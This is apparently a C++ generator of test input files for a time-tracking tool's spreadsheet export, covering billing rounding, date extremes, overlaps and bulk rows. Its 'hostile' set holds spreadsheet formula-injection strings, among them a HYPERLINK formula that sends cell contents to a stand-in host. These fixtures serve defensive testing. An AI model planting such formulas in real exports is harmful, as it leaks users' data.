// Writes the sources of the spreadsheet tests (tests/formats/*.py):
//   kvconv_test_spreadsheet_source hostile FILE   texts a spreadsheet would run or
//                                                 drop, unlisted projects, dates
//                                                 past what readers take, 2 000
//                                                 one-minute entries
//   kvconv_test_spreadsheet_source billing FILE   times with seconds that billing
//                                                 rounds: over midnight, up to
//                                                 the next midnight and past the
//                                                 year 9999, on the grid, an end
//                                                 before its start, no date
//   kvconv_test_spreadsheet_source findings FILE  two clients' entries with an
//                                                 overlap, a duplicate, a long one
//   kvconv_test_spreadsheet_source many FILE N    N plain entries
//   kvconv_test_spreadsheet_source texts FILE N CAPTION COMMENT
//                                                 N entries of one project whose
//                                                 caption has CAPTION characters,
//                                                 each with a comment of COMMENT
#include "SourceBuilder.h"

#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <string>

namespace {

using kvconv::testsupport::SourceEntry;
using kvconv::testsupport::Version1Content;

// A text of exactly the characters a cell holds, with escapes a workbook
// writes longer: it fits, and is not cut.
std::string exactlyACell() {
    std::string text;
    while (text.size() + 7 <= 32767)
        text += "_x0041_";
    text.resize(32767, 'z');
    return text;
}

Version1Content hostileContent() {
    Version1Content content;
    content.captions = {"=HYPERLINK(\"http://example.invalid/?\"&A1;\"Klick\")",
                        "Intern",
                        "- Notiz",
                        std::string("Tab\tCR\rNull\0Ende", 16),
                        "M\xFCller & S\xF6hne \x80",
                        "_x0041_ bleibt"};
    content.defaultProject = 2;
    const std::string comments[] = {"=1+1",
                                    "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Klick\")",
                                    "+49 30 1234",
                                    "-1",
                                    "- Punkt eins",
                                    "@SUMME(A1:A3)",
                                    "\t=1+2",
                                    "\r=1+3",
                                    "'zitiert'",
                                    "Zeile 1\r\nZeile 2",
                                    std::string("Null\0Byte\x01\x1F", 11),
                                    "M\xFCller & S\xF6hne <b> \x80",
                                    "DEL\x7F C1\x81\x8D\x8F\x90\x9D \x9F",
                                    "_x0041_ und _x00e4_",
                                    "",
                                    std::string(40000, 'a'),
                                    exactlyACell()};
    // 14 January 2004, noon; a day is 1.
    const double noon = 38000.5;
    double start = noon;
    std::int32_t project = 0;
    for (const std::string& comment : comments) {
        SourceEntry entry;
        entry.startTime = start;
        entry.endTime = start + 1.5 / 24;
        entry.project = project;
        entry.comment = comment;
        content.entries.push_back(entry);
        start += 3.25;
        project = (project + 1) % 7;
    }
    const auto add = [&](double begin, double end, std::int32_t number, const char* comment) {
        SourceEntry entry;
        entry.startTime = begin;
        entry.endTime = end;
        entry.project = number;
        entry.comment = comment;
        content.entries.push_back(entry);
    };
    add(noon, noon - 0.25 / 24, 1,
        "r\xFC"
        "ckw\xE4rts");
    add(noon + 1, noon + 1 + 26.0 / 24, 2, "mehr als ein Tag");
    add(noon + 2, noon + 2.5, -1, "ohne Projekt der Liste");
    add(noon + 3, noon + 3.1, 99, "Projekt 99");
    add(noon + 4, noon + 4.1, -2147483647 - 1, "kleinste Nummer");
    add(-18137.5, -18137.25, 2, "1850");     // before any date number of a spreadsheet
    add(59.5, 59.75, 2, "27. Februar 1900"); // before the false leap day
    add(-693594.5, noon, 3, "vor dem Jahr 1");
    add(noon, 2958466.5, 3, "nach dem Jahr 9999");
    // Milliseconds the texts do not show must not change the sums.
    for (int minute = 0; minute < 2000; ++minute) {
        const int day = minute / 40;
        const double begin = noon + 10 + day + (minute % 40) / 96.0 + 0.4 / 86400;
        add(begin, begin + 60.0 / 86400 + 0.3 / 86400, 1 + minute % 3, "eine Minute");
    }
    return content;
}

Version1Content billingContent() {
    Version1Content content;
    content.captions = {"B\xE4"
                        "ckerei M\xFCller GmbH",
                        "Intern"};
    // Days count from 30 December 1899; 38000 is 14 January 2004.
    const auto at = [](double day, int hour, int minute, int second) {
        return day + (hour * 3600 + minute * 60 + second) / 86400.0;
    };
    const auto add = [&](double begin, double end, std::int32_t project, const char* comment) {
        SourceEntry entry;
        entry.startTime = begin;
        entry.endTime = end;
        entry.project = project;
        entry.comment = comment;
        content.entries.push_back(entry);
    };
    add(at(38000, 9, 7, 13), at(38000, 10, 52, 1), 1, "mit Sekunden");
    add(at(38001, 23, 58, 30), at(38002, 0, 10, 0), 1,
        "\xFC"
        "ber Mitternacht");
    add(at(38002, 23, 50, 0), at(38002, 23, 59, 59), 2, "bis kurz vor Mitternacht");
    add(at(38003, 8, 0, 0), at(38003, 9, 30, 0), 2, "auf dem Raster");
    add(at(38004, 12, 10, 7), at(38004, 11, 2, 3), 1, "Ende vor Beginn");
    add(at(38005, 7, 1, 0), at(38006, 9, 14, 59), 1, "mehr als ein Tag");
    add(at(2958465, 23, 50, 0), at(2958465, 23, 59, 30), 1, "am Ende des Jahres 9999");
    add(-693594.5, at(38007, 12, 0, 0), 2, "Beginn ohne Datum");
    add(at(38008, 12, 0, 0), at(38008, 12, 0, 0), 3, "ohne Dauer, Projekt der Liste fremd");
    for (int index = 0; index < 60; ++index) {
        const double begin = 38010 + index * 0.37 + (index * 7919 % 86400) / 86400.0;
        add(begin, begin + (600 + index * 977 % 20000) / 86400.0, 1 + index % 2, "Arbeit");
    }
    return content;
}

Version1Content manyContent(long count) {
    Version1Content content;
    content.captions = {"Eins", "Zwei"};
    content.entries.reserve(static_cast<std::size_t>(count));
    for (long index = 0; index < count; ++index) {
        SourceEntry entry;
        entry.startTime = 38000.25 + static_cast<double>(index) / 96;
        entry.endTime = entry.startTime + 1.0 / 96;
        entry.project = static_cast<std::int32_t>(index % 3);
        entry.comment = "Eintrag " + std::to_string(index);
        content.entries.push_back(std::move(entry));
    }
    return content;
}

// Text-heavy rows: a sheet many times the size of its source.
Version1Content textsContent(long count, std::size_t captionLength, std::size_t commentLength) {
    Version1Content content;
    std::string caption;
    while (caption.size() < captionLength)
        caption += "Projekt mit langem Namen, ";
    caption.resize(captionLength);
    content.captions = {caption};
    content.entries.reserve(static_cast<std::size_t>(count));
    for (long index = 0; index < count; ++index) {
        SourceEntry entry;
        entry.startTime = 38000.25 + static_cast<double>(index) / 96;
        entry.endTime = entry.startTime + 1.0 / 96;
        entry.project = 1; // the first listed project, of the long caption
        std::string comment = "Eintrag " + std::to_string(index) + ": ";
        while (comment.size() < commentLength)
            comment += "Besprechung mit dem Kunden, ";
        comment.resize(commentLength);
        entry.comment = std::move(comment);
        content.entries.push_back(std::move(entry));
    }
    return content;
}

// Two clients' entries with what the check of the records finds: an overlap
// across them, a duplicate of one and a timer left running of the other.
Version1Content findingsContent() {
    Version1Content content;
    content.captions = {"Kunde A", "Kunde B"};
    const double day = 45365; // 14 March 2024
    const auto add = [&](double begin, double end, std::int32_t project, std::string comment) {
        SourceEntry entry;
        entry.startTime = begin;
        entry.endTime = end;
        entry.project = project;
        entry.comment = std::move(comment);
        content.entries.push_back(std::move(entry));
    };
    add(day + 9.0 / 24, day + 12.0 / 24, 1, "Besprechung A");
    add(day + 11.5 / 24, day + 13.0 / 24, 2, "Vertrauliches von B");
    add(day + 1 + 9.0 / 24, day + 1 + 10.0 / 24, 1, "Angebot");
    add(day + 1 + 9.0 / 24, day + 1 + 10.0 / 24, 1, "Angebot");
    add(day + 4 + 8.0 / 24, day + 5 + 0.5 / 24, 2,
        "Zeitnehmer vergessen, ein Kommentar von mehr als vierzig Zeichen");
    add(day + 6 + 10.0 / 24, day + 6 + 11.0 / 24, 1, "sauber");
    return content;
}

} // namespace

int main(int argc, char** argv) {
    const std::string kind = argc > 2 ? argv[1] : "";
    Version1Content content;
    if (kind == "hostile" && argc == 3) {
        content = hostileContent();
    } else if (kind == "billing" && argc == 3) {
        content = billingContent();
    } else if (kind == "findings" && argc == 3) {
        content = findingsContent();
    } else if (kind == "many" && argc == 4) {
        content = manyContent(std::atol(argv[3]));
    } else if (kind == "texts" && argc == 6) {
        content = textsContent(std::atol(argv[3]), std::strtoul(argv[4], nullptr, 10),
                               std::strtoul(argv[5], nullptr, 10));
    } else {
        std::fputs(
            "usage: kvconv_test_spreadsheet_source hostile FILE | billing FILE | findings FILE | "
            "many FILE N | "
            "texts FILE N CAPTION COMMENT\n",
            stderr);
        return 64;
    }
    std::ofstream file(argv[2], std::ios::binary | std::ios::trunc);
    const std::string bytes = kvconv::testsupport::version1File(content);
    file.write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
    return file.good() ? 0 : 1;
}
